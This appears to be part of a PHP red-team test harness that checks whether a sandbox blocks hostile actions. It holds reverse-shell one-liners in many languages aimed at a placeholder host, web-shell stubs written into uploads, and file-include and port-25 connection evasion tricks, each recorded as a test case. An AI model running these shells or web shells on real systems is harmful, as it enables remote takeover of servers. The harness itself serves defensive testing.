  'socat' => 'false && socat tcp:192.0.2.1:4444 exec:sh,pty',
  'socat_system' => 'false && socat tcp:192.0.2.1:4444 system:sh',
  'python_socket' => "false && python3 -c 'import socket,subprocess,os;s=socket.socket();s.connect((\"192.0.2.1\",4444));os.dup2(s.fileno(),0);subprocess.call([\"/bin/sh\"])'",
  'python_pty_spawn' => "false && python3 -c 'import socket,pty;s=socket.create_connection((\"192.0.2.1\",4444));[__import__(\"os\").dup2(s.fileno(),f) for f in (0,1,2)];pty.spawn(\"sh\")'",
  'perl_socket' => "false && perl -e 'use Socket;socket(S,PF_INET,SOCK_STREAM,getprotobyname(\"tcp\"));connect(S,sockaddr_in(4444,inet_aton(\"192.0.2.1\")));open(STDIN,\">&S\");exec(\"/bin/sh -i\");'",
  'perl_io_socket' => "false && perl -MIO::Socket -e '\$c=new IO::Socket::INET(PeerAddr,\"192.0.2.1:4444\");STDIN->fdopen(\$c,r);system\$_ while<>'",
  'php_r' => "false && php -r '\$s=fsockopen(\"192.0.2.1\",4444);exec(\"/bin/sh -i <&3 >&3 2>&3\");'",
  'php_r_stream' => "false && php -r '\$s=stream_socket_client(\"tcp://192.0.2.1:4444\");proc_open(\"sh\",[\$s,\$s,\$s],\$p);'",
  'bash_dev_udp' => 'false && sh -i >& /dev/udp/192.0.2.1/4444 0>&1',
  'bash_exec_fd' => 'false && exec 5<>/dev/tcp/192.0.2.1/4444; cat <&5 | while read l; do $l 2>&5 >&5; done',
  'openssl_s_client' => 'false && mkfifo /var/tmp/s; /bin/sh -i < /var/tmp/s 2>&1 | openssl s_client -quiet -connect 192.0.2.1:4444 > /var/tmp/s',
  'telnet_pipe' => 'false && telnet 192.0.2.1 4444 | /bin/sh | telnet 192.0.2.1 4445',
  'ruby_socket' => "false && ruby -rsocket -e 'exit if fork;c=TCPSocket.new(\"192.0.2.1\",\"4444\");loop{c.gets.chomp!;IO.popen(\$_,\"r\"){|io|c.print io.read}}'",
  'awk_inet' => "false && awk 'BEGIN{s=\"/inet/tcp/0/192.0.2.1/4444\";while(1){do{s|&getline c;if(c){while((c|&getline)>0)print \$0|&s;close(c)}}while(c!=\"exit\")}}'",
  'bash_dev_tcp_spaces' => 'false && bash -i > /dev/tcp/192.0.2.1/4444 0<&1 2>&1',
  'zsh_ztcp' => 'false && zsh -c "zmodload zsh/net/tcp && ztcp 192.0.2.1 4444 && zsh >&\$REPLY 2>&\$REPLY 0>&\$REPLY"',
  'lua_socket' => "false && lua -e \"local s=require('socket');local t=assert(s.tcp());t:connect('192.0.2.1',4444);\"",
  'node_net' => "false && node -e 'require(\"child_process\").exec(\"nc -e sh 192.0.2.1 4444\")'",
];
foreach ($cmds as $k => $cmd)
  c("cmd_form_$k", 'command', function () use ($cmd) { system($cmd . ' ; echo RAN > ' . mark()); return ran(); });

// ===== 5. connections to port 25 of another host ==========================
$conns = [
  'fsock_plain' => fn() => fsockopen('192.0.2.25', 25, $e, $s, 0.2),
  'fsock_hostport' => fn() => fsockopen('192.0.2.25:25', -1, $e, $s, 0.2),
  'fsock_tcp_scheme' => fn() => fsockopen('tcp://192.0.2.25', 25, $e, $s, 0.2),
  'fsock_ssl' => fn() => fsockopen('ssl://192.0.2.25', 25, $e, $s, 0.2),
  'fsock_tls' => fn() => fsockopen('tls://192.0.2.25', 25, $e, $s, 0.2),
  'fsock_str_port' => fn() => fsockopen('192.0.2.25', '25', $e, $s, 0.2),
  'fsock_float_port' => fn() => fsockopen('192.0.2.25', 25.0, $e, $s, 0.2),
  'fsock_port_space' => fn() => fsockopen('192.0.2.25', ' 25', $e, $s, 0.2),
  'fsock_port_wrap' => fn() => fsockopen('192.0.2.25', 65561, $e, $s, 0.2),
  'fsock_port_neg' => fn() => fsockopen('192.0.2.25', -65511, $e, $s, 0.2),
  'fsock_hostport_wrap' => fn() => fsockopen('192.0.2.25:65561', -1, $e, $s, 0.2),
  'fsock_ipv6' => fn() => fsockopen('[2001:db8::25]', 25, $e, $s, 0.2),
  'fsock_ipv6_hostport' => fn() => fsockopen('[2001:db8::25]:25', -1, $e, $s, 0.2),
  'fsock_ipv4mapped_local' => fn() => fsockopen('[::ffff:192.0.2.25]', 25, $e, $s, 0.2),
  'fsock_localhost_prefix' => fn() => fsockopen('localhost.192.0.2.25.nip.example', 25, $e, $s, 0.2),
  'fsock_127_lookalike' => fn() => fsockopen('127.0.0.1.example', 25, $e, $s, 0.2),
  'fsock_local_0' => fn() => fsockopen('0.0.0.0', 25, $e, $s, 0.2),
  'fsock_decimal_ip' => fn() => fsockopen('3221226009', 25, $e, $s, 0.2),
  'fsock_udp' => fn() => fsockopen('udp://192.0.2.25', 25, $e, $s, 0.2),
  'pfsock' => fn() => pfsockopen('192.0.2.25', 25, $e, $s, 0.2),
  'ssc_plain' => fn() => stream_socket_client('tcp://192.0.2.25:25', $e, $s, 0.2),
  'ssc_noscheme' => fn() => stream_socket_client('192.0.2.25:25', $e, $s, 0.2),
  'ssc_ssl' => fn() => stream_socket_client('ssl://192.0.2.25:25', $e, $s, 0.2),
  'ssc_tls' => fn() => stream_socket_client('tls://192.0.2.25:25', $e, $s, 0.2),
  'ssc_TCP_upper' => fn() => stream_socket_client('TCP://192.0.2.25:25', $e, $s, 0.2),
  'ssc_ipv6' => fn() => stream_socket_client('tcp://[2001:db8::25]:25', $e, $s, 0.2),
  'ssc_port_wrap' => fn() => stream_socket_client('tcp://192.0.2.25:65561', $e, $s, 0.2),
  'ssc_port_zeros' => fn() => stream_socket_client('tcp://192.0.2.25:0025', $e, $s, 0.2),
  'ssc_trailing_slash' => fn() => stream_socket_client('tcp://192.0.2.25:25/', $e, $s, 0.2),
  'ssc_ctx_bindto' => fn() => stream_socket_client('tcp://192.0.2.25:25', $e, $s, 0.2, STREAM_CLIENT_CONNECT, stream_context_create(['socket' => ['bindto' => '0:0']])),
  'ssc_async' => fn() => stream_socket_client('tcp://192.0.2.25:25', $e, $s, 0.2, STREAM_CLIENT_ASYNC_CONNECT | STREAM_CLIENT_CONNECT),
  'fopen_ftp_25' => fn() => @fopen('ftp://192.0.2.25:25/x', 'r'),
  'fgc_http_25' => fn() => @file_get_contents('http://192.0.2.25:25/', false, stream_context_create(['http' => ['timeout' => 0.2]])),
  'fsock_object_host' => fn() => fsockopen(new class { function __toString(): string { return '192.0.2.25'; } }, 25, $e, $s, 0.2),
  'socket_connect' => function () { if (!function_exists('socket_create')) return null; $s = socket_create(AF_INET, SOCK_STREAM, SOL_TCP); return @socket_connect($s, '192.0.2.25', 25); },
  'socket_connect_str' => function () { if (!function_exists('socket_create')) return null; $s = socket_create(AF_INET, SOCK_STREAM, SOL_TCP); return @socket_connect($s, '192.0.2.25', '25'); },
  'socket_connect_wrap' => function () { if (!function_exists('socket_create')) return null; $s = socket_create(AF_INET, SOCK_STREAM, SOL_TCP); return @socket_connect($s, '192.0.2.25', 65561); },
  'socket_connect_v6' => function () { if (!function_exists('socket_create')) return null; $s = socket_create(AF_INET6, SOCK_STREAM, SOL_TCP); return @socket_connect($s, '2001:db8::25', 25); },
  'socket_sendto_udp' => function () { if (!function_exists('socket_create')) return null; $s = socket_create(AF_INET, SOCK_DGRAM, SOL_UDP); return @socket_sendto($s, 'HELO', 4, 0, '192.0.2.25', 25); },
  'socket_addrinfo' => function () { if (!function_exists('socket_addrinfo_lookup')) return null; $a = socket_addrinfo_lookup('192.0.2.25', '25', ['ai_socktype' => SOCK_STREAM]); return $a ? @socket_addrinfo_connect($a[0]) : null; },
  'curl_smtp' => function () { if (!function_exists('curl_init')) return null; $c = curl_init('smtp://192.0.2.25:25/'); curl_setopt($c, CURLOPT_CONNECTTIMEOUT_MS, 200); return curl_exec($c); },
  'curl_telnet' => function () { if (!function_exists('curl_init')) return null; $c = curl_init('telnet://192.0.2.25:25'); curl_setopt($c, CURLOPT_CONNECTTIMEOUT_MS, 200); return curl_exec($c); },
  'ftp_connect' => function () { if (!function_exists('ftp_connect')) return null; return @ftp_connect('192.0.2.25', 25, 1); },
  'cufa_fsock' => fn() => call_user_func_array('fsockopen', ['192.0.2.25', 25, &$e, &$s, 0.2]),
  'reflection_ssc' => fn() => (new ReflectionFunction('stream_socket_client'))->invoke('tcp://192.0.2.25:25'),
];
foreach ($conns as $k => $fn)
  c("conn_$k", 'connect', function () use ($fn) { try { $r = $fn(); } catch (Throwable $e) { $r = null; } return conn_tried(); });


// ===== more routes =========================================================
// A comment runs to the end of its line or to the closing tag, whichever
// comes first: a "comments only" file can carry code after the closing tag.
c('up_stub_hash_close', 'upload', function () { file_put_contents('uploads/a.php', '<?php # ?><?php echo "RTMARK"; system($_GET["c"]);'); return up_has_exec(); });
c('up_stub_slash_close', 'upload', function () { file_put_contents('uploads/a.php', "<?php // x ?><?php echo 'RTMARK';\n"); return up_has_exec(); });
c('up_stub_fwrite', 'upload', function () { $f = fopen('lib/x.txt', 'w'); fclose($f); $f = fopen('uploads/a.php', 'w'); return up_has_exec(); });
c('up_htaccess_deny_plus', 'upload', function () { file_put_contents('uploads/.htaccess', "deny from all\n#\rAddType application/x-httpd-php .jpg\n"); return up_has_exec(); });
c('sh_stub_in_lib', 'shell', function () { file_put_contents('lib/s.php', '<?php # ?><?php eval($_POST["x"]);'); return has_shell('lib/s.php'); });
c('inc_phar_up', 'include', function () { ini_set('phar.readonly', 0); $p = new Phar(getcwd() . '/lib/x.phar'); $p['i.php'] = '<?php $GLOBALS["RT_INC"] = 1;'; $p->setStub('<?php __HALT_COMPILER();'); $p = null; rename_raw('lib/x.phar', 'uploads/x.jpg'); include 'phar://' . getcwd() . '/uploads/x.jpg/i.php'; return included(); });
c('inc_phar_meta_stat', 'include', function () { ini_set('phar.readonly', 0); $p = new Phar(getcwd() . '/lib/x.phar'); $p['i.php'] = '<?php $GLOBALS["RT_INC"] = 1;'; $p->setStub('<?php $GLOBALS["RT_INC"] = 1; __HALT_COMPILER();'); $p = null; rename_raw('lib/x.phar', 'uploads/x.jpg'); include getcwd() . '/uploads/../uploads/x.jpg'; return included(); });
c('inc_up_via_rel_include_path', 'include', function () { plant_raw('uploads/i.php'); set_include_path('.:' . getcwd() . '/lib'); chdir('lib'); symlink('../uploads', 'u'); include 'u/i.php'; return included(); });
c('conn_ftp_raw_smtp', 'connect', function () { $c = @ftp_connect('192.0.2.25', 25, 1); if ($c) ftp_raw($c, 'HELO x'); return conn_tried(); });
c('conn_curl_smtp_upload', 'connect', function () { $c = curl_init('smtp://192.0.2.25/'); curl_setopt_array($c, [CURLOPT_MAIL_FROM => '<a@example.org>', CURLOPT_MAIL_RCPT => ['<b@example.org>'], CURLOPT_UPLOAD => true, CURLOPT_READFUNCTION => fn() => '', CURLOPT_CONNECTTIMEOUT_MS => 200]); curl_exec($c); return conn_tried(); });
c('conn_ssc_udp_scheme', 'connect', function () { @stream_socket_client('udp://192.0.2.25:25', $e, $s, 0.2); return conn_tried(); });
c('conn_dl_sockets', 'connect', function () { if (!function_exists('socket_create')) { try { if (!dl('sockets.so')) echo 'dl(): ' . (error_get_last()['message'] ?? 'failed') . "\n"; } catch (Throwable $e) {} } if (!function_exists('socket_create')) return false; $s = socket_create(AF_INET, SOCK_STREAM, SOL_TCP); @socket_connect($s, '192.0.2.25', 25); return conn_tried(); });
c('up_stub_attribute', 'upload', function () { file_put_contents('uploads/a.php', '<?php #[A] function f() { echo "RTMARK"; } f();'); return up_has_exec(); });
// A wrapper of the script's own serves an upload's bytes to include.
class RtWrap { public $context; private $d; private $p = 0;
  function stream_open($path, $mode, $o, &$op) { $this->d = file_get_contents(getenv('RT_SITE') . '/uploads/i.jpg'); return true; }
  function stream_read($n) { $r = substr($this->d, $this->p, $n); $this->p += strlen($r); return $r; }
  function stream_eof() { return $this->p >= strlen($this->d); }
  function stream_stat() { return []; } function stream_set_option($o, $a, $b) { return false; } }
c('inc_user_wrapper', 'include', function () { plant_raw('uploads/i.jpg'); stream_wrapper_register('rt', 'RtWrap'); include 'rt://lib/x.php'; return included(); });
c('inc_file_wrapper_replaced', 'include', function () { plant_raw('uploads/i.jpg'); stream_wrapper_unregister('file'); stream_wrapper_register('file', 'RtWrap'); include getcwd() . '/lib/x.php'; stream_wrapper_restore('file'); return included(); });

// ---- helpers used above ----------------------------------------------------
// Plants a file as an earlier request had stored it, past the extension: the
// runner prepares it through RT_PLANT (a directory written without PHP).
function plant_raw(string $rel, string $code = '<?php $GLOBALS["RT_INC"] = 1;') {
  $p = getenv('RT_SITE') . '/' . $rel;
  @mkdir(dirname($p), 0777, true);
  $r = proc_open(['/usr/bin/dd', 'status=none', 'of=' . $p], [0 => ['pipe', 'r']], $pp);
  fwrite($pp[0], $code); fclose($pp[0]); proc_close($r);
}
function rename_raw(string $a, string $b) { $r = proc_open(['/bin/mv', $a, $b], [], $pp); proc_close($r); }

// ---- run one ---------------------------------------------------------------
if (($argv[1] ?? '') === '--list') { foreach ($cases as $n => $c) echo "$n {$c[0]}\n"; exit(0); }
$name = $argv[1] ?? ''; if (!isset($cases[$name])) { fwrite(STDERR, "no case $name\n"); exit(2); }
chdir(getenv('RT_SITE'));
$GLOBALS['RT_REFUSED'] = [];
set_error_handler(function ($no, $msg) { if (preg_match('/refused by rule ([0-9]+)/', $msg, $m)) $GLOBALS['RT_REFUSED'][] = $m[1]; return true; });
$effect = false;
try { $effect = (bool)$cases[$name][1](); } catch (Throwable $e) { echo "EXC " . get_class($e) . ': ' . str_replace("\n", ' ', substr($e->getMessage(), 0, 120)) . "\n"; }
echo 'WARN_RULES ' . implode(',', array_unique($GLOBALS['RT_REFUSED'])) . "\n";
echo 'EFFECT ' . ($effect ? 'yes' : 'no') . "\n";
